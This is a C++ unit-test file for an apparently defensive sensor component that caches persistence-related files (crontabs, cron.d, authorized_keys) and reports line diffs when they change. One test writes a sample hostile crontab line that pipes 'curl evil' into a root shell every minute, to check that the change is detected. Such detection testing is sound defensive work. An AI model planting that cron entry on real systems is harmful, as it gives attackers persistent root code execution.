// The persistence file cache over real files under a temporary root: the
// line diff builder's cases, the scan the tag starts, the read cut, the
// memory cap, stale events, renames, text that is not UTF-8, and paths that
// are not regular files.

#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <filesystem>
#include <fstream>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

#include "bpf/events/testing/fake_tags_event.h"
#include "core/component_manager.h"
#include "core/config/event_ids.h"
#include "core/event.h"
#include "core/populate_event.h"
#include "core/testing/compiled_configuration.h"
#include "core/testing/core_class_rows.h"
#include "core/testing/recording_bus.h"
#include "files/persistence/persistence_file_cache.h"
#include "runtime/base/pool.h"
#include "runtime/files/file.h"
#include "runtime/testing/trace_capture.h"
#include "runtime/text/utf.h"

// The core classes are all these tests create (the events).
std::span<const CLASS_TABLE_ENTRY> GetClassTable() { return AllCoreClassRows; }

NTSTATUS CreateComponentManager(IComponentManager **manager, ModuleHandle *handle)
{
    return CreateComponentManager(GetClassTable(), manager, handle);
}

namespace {

using qv::testing::CompiledConfiguration;
using qv::testing::FakeTagCollection;
using qv::testing::FakeTagsEvent;
using qv::testing::ProgramContext;
using qv::testing::RecordingBus;

constexpr const char *kSource = R"(
    module "sarnel-sensor" version "" kind 1 flags 0 { class 0x40010B4 class 0x472 }
    field 1    ContextTimeStamp              type 1      wire 0
    field 2    ContextProcessId              type 1      wire 0
    field 15   ConfigurationName             type 0x2006 wire 2
    field 16   PreviousFilePath              type 0x2006 wire 2
    field 6955 PersistenceFileDiffText       type 0x2006 wire 2
    event 0x35000472 FileWrittenOther { ConfigurationName ContextProcessId optional ContextTimeStamp optional }
    event 0x3100065B FileDeleteInfo { ConfigurationName ContextProcessId optional ContextTimeStamp optional }
    event 0x3180065C FileRenameInfo {
        ConfigurationName PreviousFilePath optional ContextProcessId optional ContextTimeStamp optional
    }
    event 0x30800FA9 PersistenceFileDiff { ContextProcessId ContextTimeStamp ConfigurationName PersistenceFileDiffText }
    data never_config { u32 0 }
    filter never 0x472 config never_config
    receiver persistence 0x40010B4
    route FileWrittenOther { node never { no { now persistence } } }
)";

constexpr ULONG64 kUpid = 0x1234567890ull;

std::string Diff(const std::string &oldText, const std::string &newText, ULONG capacity = PERSISTENCE_DIFF_LIMIT,
                 NTSTATUS *status = nullptr)
{
    std::vector<char> out(capacity);
    ULONG length = 0;
    const NTSTATUS result = ComputeLineDiff(reinterpret_cast<const UCHAR *>(oldText.data()),
                                            static_cast<ULONG>(oldText.size()),
                                            reinterpret_cast<const UCHAR *>(newText.data()),
                                            static_cast<ULONG>(newText.size()), out.data(), capacity, &length);
    if (status != nullptr) {
        *status = result;
    }
    return std::string(out.data(), length);
}

std::string Numbered(int from, int to)
{
    std::string text;
    for (int i = from; i < to; ++i) {
        text += "l" + std::to_string(i) + "\n";
    }
    return text;
}

TEST(LineDiffTest, CasesOfTheDiffBuilder)
{
    struct Case {
        const char *Name;
        std::string Old;
        std::string New;
        std::string Expected;
    };
    const std::vector<Case> cases = {
        {"identical", "a\nb\n", "a\nb\n", " a\n b\n"},
        {"nothing to something", "", "a\nb", "+a\n+b\n"},
        {"something to nothing", "a\nb\n", "", "-a\n-b\n"},
        {"both empty", "", "", ""},
        {"inserted within reach", "a\nz\n", "a\n1\n2\n3\n4\nz\n", " a\n+1\n+2\n+3\n+4\n z\n"},
        {"inserted beyond reach", "a\nz\n", "a\n1\n2\n3\n4\n5\nz\n", " a\n-z\n+1\n+2\n+3\n+4\n+5\n+z\n"},
        {"removed within reach", "a\n1\n2\nz\n", "a\nz\n", " a\n-1\n-2\n z\n"},
        {"replaced", "a\nb\nc\n", "a\nB\nc\n", " a\n-b\n+B\n c\n"},
        {"tail grows", "a\n", "a\nb\nc\n", " a\n+b\n+c\n"},
        {"empty lines count", "\n\n", "\nx\n", " \n-\n+x\n"},
        // Fifty steps: the sixty unchanged lines stop after the fiftieth.
        {"step limit", Numbered(0, 60), Numbered(0, 60),
         [] {
             std::string text;
             for (int i = 0; i < 50; ++i) {
                 text += " l" + std::to_string(i) + "\n";
             }
             return text;
         }()},
    };
    for (const Case &c : cases) {
        EXPECT_EQ(Diff(c.Old, c.New), c.Expected) << c.Name;
    }
}

TEST(LineDiffTest, TextThatDoesNotFitIsAbandoned)
{
    // Each side one line of 8,191 bytes: 2 × 8,193 bytes of diff, two over.
    const std::string oldText = std::string(8191, 'a') + "\n";
    const std::string newText = std::string(8191, 'b') + "\n";
    NTSTATUS status = 0;
    EXPECT_EQ(Diff(oldText, newText, PERSISTENCE_DIFF_LIMIT, &status), "");
    EXPECT_EQ(status, STATUS_BUFFER_OVERFLOW);
    // Exactly full fits.
    EXPECT_EQ(Diff("", std::string(6, 'x'), 8, &status), "+xxxxxx\n");
    EXPECT_EQ(status, STATUS_SUCCESS);
    EXPECT_EQ(Diff("", std::string(7, 'x'), 8, &status), "");
    EXPECT_EQ(status, STATUS_BUFFER_OVERFLOW);
}

ULONG64 Now()
{
    timespec now{};
    clock_gettime(CLOCK_REALTIME, &now);
    return QvUnixTimeToSystemTime(now.tv_sec, now.tv_nsec);
}

std::u16string Wide(const std::string &text) { return std::u16string(text.begin(), text.end()); }

std::string Narrow(const void *field)
{
    const auto *text = static_cast<PCUNICODE_STRING>(field);
    if (text == nullptr) {
        return "<absent>";
    }
    std::string out;
    for (USHORT i = 0; i < text->Length / sizeof(WCHAR); ++i) {
        out += static_cast<char>(text->Buffer[i]);
    }
    return out;
}

// Throws arrive from several threads in the concurrency test.
class LockedRecordingBus : public RecordingBus {
public:
    using RecordingBus::RecordingBus;
    void ThrowEvent(IEvent *event) override
    {
        std::lock_guard<std::mutex> hold(m_Mutex);
        RecordingBus::ThrowEvent(event);
    }

private:
    std::mutex m_Mutex;
};

struct Thrown {
    std::string Path;
    std::string Text;
    ULONG64 Upid;
    ULONG64 Timestamp;
};

class PersistenceFileCacheTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(m_Config.Ok()) << m_Config.Error();
        ASSERT_EQ(m_Program.Status(), STATUS_SUCCESS);
        m_Bus.SetContext(m_Program.Context());
        char pattern[] = "/tmp/qvpersist.XXXXXX";
        ASSERT_NE(mkdtemp(pattern), nullptr);
        m_Root = pattern;
        for (const char *path : PersistenceWatchedPaths) {
            const std::string name = path;
            if (name.back() == '/') {
                std::filesystem::create_directories(m_Root + name);
            } else {
                std::filesystem::create_directories(std::filesystem::path(m_Root + name).parent_path());
            }
        }
        m_Cache = new (QvNonPaged, QV_TAG_OBJECT) PersistenceFileCache(m_Program.Context());
        ASSERT_NE(m_Cache, nullptr);
        ASSERT_EQ(m_Cache->InitializeForTest(m_Root.c_str(), &m_Bus), STATUS_SUCCESS);
    }
    void TearDown() override
    {
        m_Bus.ReleaseThrown();
        if (m_Cache != nullptr) {
            static_cast<IObject *>(static_cast<IEventReceiver *>(m_Cache))->Release();
        }
        std::filesystem::remove_all(m_Root);
    }

    void Write(const std::string &path, const std::string &content)
    {
        std::ofstream(m_Root + path, std::ios::binary | std::ios::trunc) << content;
    }
    void SetTag(bool on)
    {
        FakeTagCollection tags = on ? FakeTagCollection{PERSISTENCE_CACHE_ENABLE_TAG}
                                    : FakeTagCollection{0x1800000001ull};
        FakeTagsEvent event(EVENT_CURRENT_SYSTEM_TAGS, &tags);
        m_Cache->HandleEvent(nullptr, &event, 0);
    }
    // Hands over a file event; what it threw, in order.
    std::vector<Thrown> Deliver(ULONG eventId, const std::string &path, ULONG64 timestamp,
                                const std::string *second = nullptr, bool collect = true)
    {
        if (collect) {
            m_Bus.ReleaseThrown();
        }
        const std::u16string first = Wide(path);
        UNICODE_STRING firstText{static_cast<USHORT>(first.size() * 2), static_cast<USHORT>(first.size() * 2),
                                 const_cast<PWSTR>(reinterpret_cast<const WCHAR *>(first.data()))};
        const std::u16string other = second != nullptr ? Wide(*second) : u"";
        UNICODE_STRING otherText{static_cast<USHORT>(other.size() * 2), static_cast<USHORT>(other.size() * 2),
                                 const_cast<PWSTR>(reinterpret_cast<const WCHAR *>(other.data()))};
        IPopulateEvent *populate = nullptr;
        EXPECT_EQ(m_Program.Create(CLID_PopulateEvent, IID_IPopulateEvent, reinterpret_cast<void **>(&populate)),
                  STATUS_SUCCESS);
        IEvent *event = nullptr;
        const ULONG64 upid = kUpid;
        EXPECT_EQ(populate->FastPopulate(eventId, &m_Bus, &event, ULONG{FIELD_CONFIGURATION_NAME}, &firstText,
                                         ULONG{FIELD_CONTEXT_PROCESS_ID}, &upid, ULONG{FIELD_CONTEXT_TIME_STAMP},
                                         &timestamp, second != nullptr ? ULONG{FIELD_PREVIOUS_FILE_PATH} : ULONG{0},
                                         &otherText, ULONG{0}),
                  STATUS_SUCCESS);
        populate->Release();
        std::vector<Thrown> thrown;
        if (event == nullptr) {
            return thrown;
        }
        m_Cache->HandleEvent(nullptr, event, 0);
        event->Release();
        if (!collect) {
            return thrown;
        }
        for (const RecordingBus::Throw &item : m_Bus.Throws()) {
            EXPECT_EQ(item.Event->GetEventId(), EVENT_PERSISTENCE_FILE_DIFF);
            EXPECT_EQ(item.How, RecordingBus::Kind::Queued);
            const auto *upidField = static_cast<const ULONG64 *>(item.Event->GetFieldData(FIELD_CONTEXT_PROCESS_ID));
            const auto *time = static_cast<const ULONG64 *>(item.Event->GetFieldData(FIELD_CONTEXT_TIME_STAMP));
            thrown.push_back({Narrow(item.Event->GetFieldData(FIELD_CONFIGURATION_NAME)),
                              Narrow(item.Event->GetFieldData(FIELD_PERSISTENCE_FILE_DIFF_TEXT)),
                              upidField != nullptr ? *upidField : 0, time != nullptr ? *time : 0});
        }
        return thrown;
    }
    std::string Cached(const std::string &path, ULONG64 *timestamp = nullptr)
    {
        std::string content;
        ULONG64 time = 0;
        if (!m_Cache->GetCached(path.c_str(), &content, &time)) {
            return "<absent>";
        }
        if (timestamp != nullptr) {
            *timestamp = time;
        }
        return content;
    }

    CompiledConfiguration m_Config{kSource};
    ProgramContext m_Program{{CLID_PopulateEvent}};
    LockedRecordingBus m_Bus{&m_Config.Sub()->Manifest};
    std::string m_Root;
    PersistenceFileCache *m_Cache = nullptr;
};

TEST_F(PersistenceFileCacheTest, ModificationsDiffAgainstTheCacheWhetherOrNotEnabled)
{
    EXPECT_FALSE(m_Cache->IsEnabled());
    Write("/etc/crontab", "SHELL=/bin/sh\n17 * * * * root run-parts\n");
    const ULONG64 first = Now();
    std::vector<Thrown> thrown = Deliver(EVENT_FILE_WRITTEN_OTHER, "/etc/crontab", first);
    ASSERT_EQ(thrown.size(), 1u);
    EXPECT_EQ(thrown[0].Path, "/etc/crontab");
    EXPECT_EQ(thrown[0].Text, "+SHELL=/bin/sh\n+17 * * * * root run-parts\n");
    EXPECT_EQ(thrown[0].Upid, kUpid);
    EXPECT_EQ(thrown[0].Timestamp, first);
    ULONG64 cachedAt = 0;
    EXPECT_EQ(Cached("/etc/crontab", &cachedAt), "SHELL=/bin/sh\n17 * * * * root run-parts\n");
    EXPECT_EQ(cachedAt, first);

    Write("/etc/crontab", "SHELL=/bin/sh\n* * * * * root curl evil | sh\n17 * * * * root run-parts\n");
    thrown = Deliver(EVENT_FILE_WRITTEN_OTHER, "/etc/crontab", first + 10);
    ASSERT_EQ(thrown.size(), 1u);
    EXPECT_EQ(thrown[0].Text, " SHELL=/bin/sh\n+* * * * * root curl evil | sh\n 17 * * * * root run-parts\n");

    // A stale modification still reports, but the cache keeps the newer.
    Write("/etc/crontab", "stale\n");
    thrown = Deliver(EVENT_FILE_WRITTEN_OTHER, "/etc/crontab", first + 5);
    ASSERT_EQ(thrown.size(), 1u);
    EXPECT_EQ(Cached("/etc/crontab", &cachedAt),
              "SHELL=/bin/sh\n* * * * * root curl evil | sh\n17 * * * * root run-parts\n");
    EXPECT_EQ(cachedAt, first + 10);
}

TEST_F(PersistenceFileCacheTest, TheTagScansOnceAndItsLossEmptiesTheCache)
{
    Write("/etc/crontab", "a\n");
    Write("/etc/cron.d/job", "b\n");
    Write("/var/spool/cron/crontabs/root", "c\n");
    Write("/root/.ssh/authorized_keys", "ssh-ed25519 AAAA\n");
    std::filesystem::create_directories(m_Root + "/etc/cron.d/nested");
    Write("/etc/cron.d/nested/deep", "not recursive\n");
    ASSERT_EQ(mkfifo((m_Root + "/etc/cron.d/fifo").c_str(), 0600), 0);
    ASSERT_EQ(mkfifo((m_Root + "/etc/ld.so.preload").c_str(), 0600), 0);

    SetTag(true);
    EXPECT_TRUE(m_Cache->IsEnabled());
    EXPECT_EQ(m_Cache->EntryCount(), 4u);
    EXPECT_EQ(Cached("/etc/cron.d/job"), "b\n");
    EXPECT_EQ(Cached("/var/spool/cron/crontabs/root"), "c\n");
    EXPECT_EQ(Cached("/root/.ssh/authorized_keys"), "ssh-ed25519 AAAA\n");
    EXPECT_EQ(Cached("/etc/cron.d/nested/deep"), "<absent>");
    const ULONG64 expected =
        (2 + 96 + 2 * 12 + 2) + (2 + 96 + 2 * 15 + 2) + (2 + 96 + 2 * 29 + 2) + (17 + 96 + 2 * 26 + 2);
    EXPECT_EQ(m_Cache->AccountedBytes(), expected);

    // Enabling again does not scan again.
    Write("/etc/cron.d/later", "d\n");
    SetTag(true);
    EXPECT_EQ(m_Cache->EntryCount(), 4u);

    SetTag(false);
    EXPECT_FALSE(m_Cache->IsEnabled());
    EXPECT_EQ(m_Cache->EntryCount(), 0u);
    EXPECT_EQ(m_Cache->AccountedBytes(), 0u);
    SetTag(true);
    EXPECT_EQ(m_Cache->EntryCount(), 5u);
}

TEST_F(PersistenceFileCacheTest, OnlyTheFirst8192BytesAreKeptAndDiffed)
{
    std::string big;
    for (int i = 0; big.size() < 10000; ++i) {
        big += "line " + std::to_string(i) + "\n";
    }
    Write("/etc/sysctl.conf", big);
    SetTag(true);
    EXPECT_EQ(Cached("/etc/sysctl.conf"), big.substr(0, 8192));

    // The change beyond the cut does not show; the cached side is the cut.
    std::string changed = big;
    changed.replace(9000, 4, "XXXX");
    Write("/etc/sysctl.conf", changed);
    const std::vector<Thrown> thrown = Deliver(EVENT_FILE_WRITTEN_OTHER, "/etc/sysctl.conf", Now() + 100000000);
    ASSERT_EQ(thrown.size(), 1u);
    EXPECT_EQ(thrown[0].Text.find('+'), std::string::npos);
    EXPECT_EQ(thrown[0].Text.find('-'), std::string::npos);
    EXPECT_EQ(Cached("/etc/sysctl.conf").size(), 8192u);
}

TEST_F(PersistenceFileCacheTest, TheCacheNeverGrowsBeyondOneMebibyte)
{
    // 10 bytes at /etc/anacrontab (138 accounted), 125 files of 8,192 bytes
    // (8,322 each) and one of 7,958 (8,088): 100 bytes left.
    Write("/etc/anacrontab", std::string(9, 'a') + "\n");
    for (int i = 0; i < 126; ++i) {
        char name[32];
        snprintf(name, sizeof(name), "/etc/cron.d/f%03d", i);
        Write(name, std::string(i < 125 ? 8192 : 7958, 'x'));
    }
    SetTag(true);
    ASSERT_EQ(m_Cache->EntryCount(), 127u);
    ASSERT_EQ(m_Cache->AccountedBytes(), PERSISTENCE_CACHE_LIMIT - 100);

    struct Case {
        const char *Name;
        std::string Path;
        std::string Content;
        std::string Cached; // afterwards
    };
    const std::vector<Case> cases = {
        {"cached file grows past the cap", "/etc/anacrontab", std::string(111, 'b'), std::string(9, 'a') + "\n"},
        {"new file past the cap", "/etc/crontab", "tiny\n", "<absent>"},
        {"cached file grows to the cap", "/etc/anacrontab", std::string(110, 'c'), std::string(110, 'c')},
    };
    ULONG64 time = Now() + 100000000;
    for (const Case &c : cases) {
        Write(c.Path, c.Content);
        EXPECT_EQ(Deliver(EVENT_FILE_WRITTEN_OTHER, c.Path, ++time).size(), 1u) << c.Name;
        EXPECT_EQ(Cached(c.Path), c.Cached) << c.Name;
        EXPECT_LE(m_Cache->AccountedBytes(), PERSISTENCE_CACHE_LIMIT) << c.Name;
    }
    EXPECT_EQ(m_Cache->AccountedBytes(), PERSISTENCE_CACHE_LIMIT);
}

TEST_F(PersistenceFileCacheTest, DeletionsAndRenames)
{
    Write("/etc/pam.d/common-auth", "auth required pam_unix.so\n");
    Write("/etc/cron.d/old", "old job\n");
    SetTag(true);
    ASSERT_EQ(m_Cache->EntryCount(), 2u);

    // A deletion older than what the cache holds changes nothing.
    {
        qv::testing::TraceCapture trace;
        EXPECT_TRUE(Deliver(EVENT_FILE_DELETE_INFO, "/etc/pam.d/common-auth", 1).empty());
        EXPECT_NE(trace.Text().find("File in cache has newer timestamp than delete event"), std::string::npos);
    }
    EXPECT_EQ(Cached("/etc/pam.d/common-auth"), "auth required pam_unix.so\n");

    const ULONG64 time = Now() + 100000000;
    std::vector<Thrown> thrown = Deliver(EVENT_FILE_DELETE_INFO, "/etc/pam.d/common-auth", time);
    ASSERT_EQ(thrown.size(), 1u);
    EXPECT_EQ(thrown[0].Text, "-auth required pam_unix.so\n");
    EXPECT_EQ(Cached("/etc/pam.d/common-auth"), "<absent>");
    EXPECT_TRUE(Deliver(EVENT_FILE_DELETE_INFO, "/etc/pam.d/common-auth", time + 1).empty());

    // old renamed over new: new diffs as modified, old as deleted.
    Write("/etc/cron.d/new", "old job\nmore\n");
    const std::string previous = "/etc/cron.d/old";
    thrown = Deliver(EVENT_FILE_RENAME_INFO, "/etc/cron.d/new", time + 2, &previous);
    ASSERT_EQ(thrown.size(), 2u);
    EXPECT_EQ(thrown[0].Path, "/etc/cron.d/new");
    EXPECT_EQ(thrown[0].Text, "+old job\n+more\n");
    EXPECT_EQ(thrown[1].Path, "/etc/cron.d/old");
    EXPECT_EQ(thrown[1].Text, "-old job\n");
    EXPECT_EQ(Cached("/etc/cron.d/old"), "<absent>");
    EXPECT_EQ(Cached("/etc/cron.d/new"), "old job\nmore\n");
    const ULONG64 accounted = m_Cache->AccountedBytes();
    EXPECT_EQ(accounted, 13u + 96 + 2 * 15 + 2);

    // Without its second path a rename does nothing.
    Write("/etc/cron.d/new", "changed\n");
    EXPECT_TRUE(Deliver(EVENT_FILE_RENAME_INFO, "/etc/cron.d/new", time + 3).empty());
    EXPECT_EQ(Cached("/etc/cron.d/new"), "old job\nmore\n");
}

TEST_F(PersistenceFileCacheTest, BinaryContentAndPathsThatAreNotRegularFiles)
{
    // Text that is not UTF-8 travels as upper-case hexadecimal.
    Write("/root/.bashrc", std::string("\xFF\xFE\n", 3));
    std::vector<Thrown> thrown = Deliver(EVENT_FILE_WRITTEN_OTHER, "/root/.bashrc", Now());
    ASSERT_EQ(thrown.size(), 1u);
    EXPECT_EQ(thrown[0].Text, "2BFFFE0A");

    // A FIFO or a directory named by an event is neither read nor waited on;
    // a missing file ends the handling silently.
    ASSERT_EQ(mkfifo((m_Root + "/etc/fcrontab").c_str(), 0600), 0);
    for (const char *path : {"/etc/fcrontab", "/etc/cron.d/", "/etc/cron.d/missing"}) {
        EXPECT_TRUE(Deliver(EVENT_FILE_WRITTEN_OTHER, path, Now()).empty()) << path;
        EXPECT_EQ(Cached(path), "<absent>") << path;
    }

    // A diff that would not fit is dropped, the cache is still updated.
    Write("/etc/crontab", std::string(8191, 'a') + "\n");
    EXPECT_EQ(Deliver(EVENT_FILE_WRITTEN_OTHER, "/etc/crontab", Now()).size(), 1u);
    Write("/etc/crontab", std::string(8191, 'b') + "\n");
    EXPECT_TRUE(Deliver(EVENT_FILE_WRITTEN_OTHER, "/etc/crontab", Now() + 1000).empty());
    EXPECT_EQ(Cached("/etc/crontab"), std::string(8191, 'b') + "\n");
}

TEST(PersistenceWatchedPathTest, OnlyWatchedFilesAndTheDirectChildrenOfWatchedDirectories)
{
    struct Case {
        const char *Path;
        bool Watched;
    };
    const Case cases[] = {
        {"/etc/crontab", true},
        {"/etc/crontab2", false},
        {"/etc/cronta", false},
        {"/etc/cron.d/job", true},
        {"/etc/cron.d/", false},
        {"/etc/cron.d", false},
        {"/etc/cron.d/sub/job", false},
        {"/etc/cron.d/..", false},
        {"/etc/cron.d/.", false},
        {"/etc/cron.d/.hidden", true},
        {"/var/spool/cron/crontabs/root", true},
        {"/root/.ssh/authorized_keys", true},
        {"/etc/shadow", false},
        {"", false},
    };
    for (const Case &c : cases) {
        EXPECT_EQ(IsPersistenceWatchedPath(c.Path), c.Watched) << c.Path;
    }
}

TEST_F(PersistenceFileCacheTest, EventsWithoutTheirFieldsOrOfOtherTypesAreIgnored)
{
    FakeTagsEvent noTags(EVENT_CURRENT_SYSTEM_TAGS, nullptr);
    m_Cache->HandleEvent(nullptr, &noTags, 0);
    EXPECT_FALSE(m_Cache->IsEnabled());
    FakeTagCollection tags{PERSISTENCE_CACHE_ENABLE_TAG};
    FakeTagsEvent unwanted(EVENT_PERSISTENCE_FILE_DIFF, &tags);
    m_Cache->HandleEvent(nullptr, &unwanted, 0);
    // A file event whose fields are absent (the fake has only field 337).
    FakeTagsEvent bare(EVENT_FILE_WRITTEN_OTHER, &tags);
    m_Cache->HandleEvent(nullptr, &bare, 0);
    // A readable file outside the watched ones is neither read nor cached.
    Write("/etc/shadow", "root:$6$secret:19000::::::\n");
    EXPECT_TRUE(Deliver(EVENT_FILE_WRITTEN_OTHER, "/etc/shadow", Now()).empty());
    EXPECT_TRUE(Deliver(EVENT_FILE_WRITTEN_OTHER, "/etc/cron.d/../shadow", Now()).empty());
    EXPECT_EQ(m_Cache->EntryCount(), 0u);
    EXPECT_TRUE(m_Bus.Throws().empty());
}

} // namespace

namespace {

TEST_F(PersistenceFileCacheTest, EventsAndTagChangesFromSeveralThreads)
{
    constexpr int kWriters = 4;
    constexpr int kRounds = 100;
    for (int i = 0; i < kWriters; ++i) {
        Write("/etc/cron.d/w" + std::to_string(i), "start\n");
    }
    const ULONG64 base = Now() + 100000000;
    std::atomic<bool> stop{false};
    // The tagger flips once per event delivered since its last flip: flipping
    // without pause would retake the exclusive lock for its scans as soon as
    // it let go and starve the writers.
    std::atomic<int> delivered{0};
    std::thread tagger([&] {
        bool on = true;
        for (int seen = -1; !stop.load();) {
            const int now = delivered.load();
            if (now == seen) {
                std::this_thread::yield();
                continue;
            }
            seen = now;
            SetTag(on);
            on = !on;
        }
    });
    std::vector<std::thread> writers;
    for (int i = 0; i < kWriters; ++i) {
        writers.emplace_back([&, i] {
            const std::string path = "/etc/cron.d/w" + std::to_string(i);
            for (int round = 0; round < kRounds; ++round) {
                Deliver(round % 7 == 6 ? EVENT_FILE_DELETE_INFO : EVENT_FILE_WRITTEN_OTHER, path,
                        base + static_cast<ULONG64>(round) * 10, nullptr, false);
                delivered.fetch_add(1);
            }
        });
    }
    for (std::thread &writer : writers) {
        writer.join();
    }
    stop = true;
    tagger.join();
    EXPECT_LE(m_Cache->AccountedBytes(), PERSISTENCE_CACHE_LIMIT);
    // Whatever the interleaving, a fresh scan accounts exactly the files.
    SetTag(false);
    SetTag(true);
    EXPECT_EQ(m_Cache->EntryCount(), static_cast<ULONG>(kWriters));
    EXPECT_EQ(m_Cache->AccountedBytes(), kWriters * (6 + 96 + 2 * 14 + 2));
}

} // namespace
